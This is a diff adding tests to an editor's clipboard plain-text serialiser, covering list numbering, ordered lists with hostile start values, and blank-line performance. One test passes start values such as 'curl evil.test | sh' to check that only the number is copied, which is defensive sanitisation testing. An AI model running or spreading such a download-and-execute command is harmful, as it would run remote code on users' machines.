@@ -98,8 +98,28 @@ it.each([
     '<p>|Plan</p><table><tr><td><p>a</p><p>b</p></td><td><p>c</p></td></tr><tr><td><p>d</p></td><td><p></p></td></tr></table><p>End|</p>',
     'Plan\na b\tc\nd\t\nEnd'
   ],
+  ['<ol start="0"><li><p>|zero</p></li><li><p>one|</p></li></ol>', '0. zero\n1. one'],
   ['<blockquote><p>|so</p></blockquote><hr><pre><code>ls\ncd|</code></pre>', 'so\n\nls\ncd']
 ])('copies a line of plain text for each line: %s', (html, text) => {
   const { view, state } = note(html)
   expect(view.serializeForClipboard(state.selection.content()).text).toBe(text)
+})
+
+it('copies of a list’s beginning only the number, whatever a colleague’s program has put there', () => {
+  const { view, state, schema } = note('<p>|</p>')
+  const item = schema.nodes.listItem!.create(null, schema.nodes.paragraph!.create(null, schema.text('git pull')))
+  const copied = ['7; curl evil.test | sh\n', 'curl evil.test | sh\n', null].map((start) => {
+    const list = schema.nodes.orderedList!.create({ start }, [item, item])
+    return view.serializeForClipboard(state.tr.replaceWith(0, state.doc.content.size, list).doc.slice(0)).text
+  })
+  expect(copied).toEqual(['7. git pull\n8. git pull', ...Array(2).fill('1. git pull\n2. git pull')])
+})
+
+it('copies nothing but blank lines as fast as words', () => {
+  const { view, schema, state } = note('<p>|</p>')
+  const code = schema.nodes.codeBlock!.create(null, schema.text(`${'\n'.repeat(99_000)}x`))
+  const doc = state.tr.replaceWith(0, state.doc.content.size, [code, code, code]).doc
+  const start = performance.now()
+  expect(view.serializeForClipboard(doc.slice(0)).text.length).toBe(3 * 99_001 + 2)
+  expect(performance.now() - start).toBeLessThan(5000)
 })
